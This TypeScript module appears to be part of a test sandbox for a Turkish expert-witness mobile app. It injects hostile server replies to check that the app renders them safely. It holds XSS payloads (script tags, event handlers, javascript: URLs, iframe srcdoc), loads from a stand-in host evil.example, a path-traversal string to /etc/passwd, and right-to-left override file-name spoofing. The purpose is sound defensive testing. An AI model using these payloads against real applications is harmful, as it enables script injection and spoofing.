// Hostile service texts, switched on per target over the control API
// (POST /__sandbox/hostile {"targets": [...]}): HTML that tries to run script
// or load from a foreign host, document types that try to leave the
// document folder, and texts that open a right-to-left override. The app must
// show them without running or loading anything but pictures, and without
// letting one text reorder what it shows.
import { ok, type Reply } from './reply';

export const hostileTargets = ['announcements', 'version', 'documents', 'bidi'] as const;
export type HostileTarget = (typeof hostileTargets)[number];

/** Nothing may ever be fetched from here. */
export const HOSTILE_ORIGIN = 'http://evil.example';
/** The only foreign host a page may reach: for the pictures of <img>. */
export const PICTURE_ORIGIN = 'http://pictures.example';

// Every way a short HTML text could run script, navigate or load something.
// Each attempt that works sets window.__pwned (or opens a dialog).
export const HOSTILE_HTML = [
  '<p>Güvenlik <b>denemesi</b> metni.</p>',
  "<script>window.__pwned = 'script'</script>",
  `<script src="${HOSTILE_ORIGIN}/x.js"></script>`,
  `<img src="${PICTURE_ORIGIN}/p.png" width="40" height="40" onload="window.__pwned='img-onload'" onerror="window.__pwned='img-onerror'">`,
  `<img src="${PICTURE_ORIGIN}/missing.png" onerror="alert('img')">`,
  `<img src="javascript:window.__pwned='img-js'">`,
  '<img src="file:///data/data/tr.gov.tavo.norvadi/files/secret.png" width="4" height="4">',
  `<p onclick="window.__pwned='onclick'" onmouseover="window.__pwned='hover'" style="background-image:url(${HOSTILE_ORIGIN}/bg.png)">Tıklanacak paragraf</p>`,
  `<p><a href="javascript:window.__pwned='link'">Zararlı bağlantı</a></p>`,
  `<p><a href="${HOSTILE_ORIGIN}/page" target="_blank">Dış bağlantı</a></p>`,
  `<iframe src="${HOSTILE_ORIGIN}/frame"></iframe>`,
  `<iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe>`,
  `<object data="${HOSTILE_ORIGIN}/o.swf"></object>`,
  `<embed src="${HOSTILE_ORIGIN}/e.swf">`,
  `<div style="background:url(${HOSTILE_ORIGIN}/bg2.png) red; width:20px; height:20px">Arka plan</div>`,
  `<link rel="stylesheet" href="${HOSTILE_ORIGIN}/s.css">`,
  `<style>body { background: url(${HOSTILE_ORIGIN}/bg3.png) }</style>`,
  `<svg onload="window.__pwned='svg'"><image href="${HOSTILE_ORIGIN}/i.png"/></svg>`,
  `<form action="${HOSTILE_ORIGIN}/f"><input type="image" src="${HOSTILE_ORIGIN}/in.png"><button>Gönder</button></form>`,
  `<video poster="${HOSTILE_ORIGIN}/v.png" src="${HOSTILE_ORIGIN}/v.mp4" autoplay></video>`,
  `<audio src="${HOSTILE_ORIGIN}/a.mp3" autoplay></audio>`,
  `<meta http-equiv="refresh" content="0;url=javascript:window.__pwned='meta'">`,
  `<details open ontoggle="window.__pwned='toggle'">Ayrıntı</details>`,
  '<p>Son satır.</p>',
].join('\n');

/** Document types a service might send: paths, markup, controls, device names, length. */
export const HOSTILE_TYPES = [
  '../../../../etc/passwd',
  `<img src=${HOSTILE_ORIGIN}/t.png onerror="window.__pwned='type'">`,
  'CON',
  'rapor\u202efdp.exe',
  'Satır\nsonu\u0000\u0085',
  'Çok uzun ' + 'ş'.repeat(400),
  "Rapor &lt;b&gt; </b><script>window.__pwned='tur'</script>",
];

export function checkHostileTargets(value: unknown): HostileTarget[] {
  if (!Array.isArray(value) || !value.every((t) => hostileTargets.includes(t as HostileTarget))) {
    throw new TypeError(`"targets" is a list of ${hostileTargets.join(', ')}.`);
  }
  return value as HostileTarget[];
}

type Json = Record<string, unknown>;

const isObject = (v: unknown): v is Json =>
  typeof v === 'object' && v !== null && !Array.isArray(v);

let typeIndex = 0;
const hostileType = () => HOSTILE_TYPES[typeIndex++ % HOSTILE_TYPES.length]!;

// Copies: the demo data is shared.
const renamed = (docs: unknown) =>
  Array.isArray(docs) ? docs.map((d) => (isObject(d) ? { ...d, tur: hostileType() } : d)) : docs;

function hostileDocuments(reply: Json): Json {
  typeIndex = 0;
  const folders = isObject(reply.tumEvraklar) ? reply.tumEvraklar : {};
  const tumEvraklar: Json = {};
  for (const [key, docs] of Object.entries(folders)) tumEvraklar[key] = renamed(docs);
  return { ...reply, son20Evrak: renamed(reply.son20Evrak), tumEvraklar };
}

const hostileAnnouncement = {
  appName: 'BILIRKISI',
  baslik: `<img src=x onerror="window.__pwned='title'">Güvenlik duyurusu`,
  icerik: HOSTILE_HTML,
  baslangicTarih: '2026-12-02T10:00:00',
  bitisTarih: '2026-12-31T17:00:00',
};

/** Opens a right-to-left override that nothing closes: "12345678901" would show reversed. */
export const RLO = '\u202E';

// Every text the screens show of a record; ids, dates that are parsed, Base64
// content and MIME types stay as they are, so that every flow still works.
const SHOWN_KEYS = new Set([
  ...['adi', 'soyadi', 'unvan', 'tcKimlikNo', 'sicilNo', 'bolgeKurulu', 'kabulEdilenUzmanliklar'],
  ...['tel', 'cepTel', 'eMail', 'beyanAdres'],
  ...['esasNo', 'dosyaTurAd', 'birimAdi', 'talimatDosyaNo', 'talimatBirimAdi'],
  ...['gorevlendirmeTarihi', 'gorevlendirmeNedeni', 'gorevlendirmeTurustr'],
  ...['gorevlendirmeSuresistr', 'reddiyatTarihi', 'reddiyatDurumAciklama'],
  ...['rol', 'kisiKurum', 'vekil', 'tur', 'onaylandigiTarih'],
  ...['baslik', 'mesaj', 'aciklama', 'title', 'message'],
]);

// An empty text stays empty: the screens leave some rows out for it.
const overridden = (text: string) => (text === '' ? text : RLO + text);

function withOverrides(value: unknown, key?: string): unknown {
  if (typeof value === 'string') return key && SHOWN_KEYS.has(key) ? overridden(value) : value;
  if (Array.isArray(value)) return value.map((v) => withOverrides(v));
  // Only plain objects: a Real keeps its own way of being written.
  if (!isObject(value) || Object.getPrototypeOf(value) !== Object.prototype) return value;
  const out: Json = {};
  for (const [k, v] of Object.entries(value)) {
    // Folder names are the keys of "tumEvraklar"; an announcement's content
    // is HTML, where the override comes as a character reference inside the
    // first element's text.
    if (k === 'tumEvraklar' && isObject(v)) {
      out[k] = Object.fromEntries(
        Object.entries(v).map(([name, docs]) => [overridden(name), withOverrides(docs)]),
      );
    } else if (k === 'icerik' && typeof v === 'string') {
      out[k] = v.includes('>') ? v.replace('>', '>&#x202E;') : '&#x202E;' + v;
    } else {
      out[k] = withOverrides(v, k);
    }
  }
  return out;
}

/** The reply as the switched-on targets make it; every other reply passes unchanged. */
export function withHostile(
  targets: readonly HostileTarget[],
  operation: string,
  reply: Reply,
): Reply {
  if (!('json' in reply) || reply.status !== 200 || !isObject(reply.json)) return reply;
  const json = reply.json;
  if (targets.includes('version') && operation.startsWith('mobile/ortak/versiyoncheck/')) {
    return ok({ result: false, mesaj: HOSTILE_HTML });
  }
  if (targets.includes('announcements') && operation === 'mobile/ortak/tavoduyuru') {
    const rest = Array.isArray(json.duyurular) ? json.duyurular : [];
    return ok({ ...json, duyurular: [hostileAnnouncement, ...rest] });
  }
  if (targets.includes('documents') && operation.startsWith('mobile/bilirkisi/dosya/')) {
    return ok(hostileDocuments(json));
  }
  if (targets.includes('bidi')) return ok(withOverrides(json));
  return reply;
}
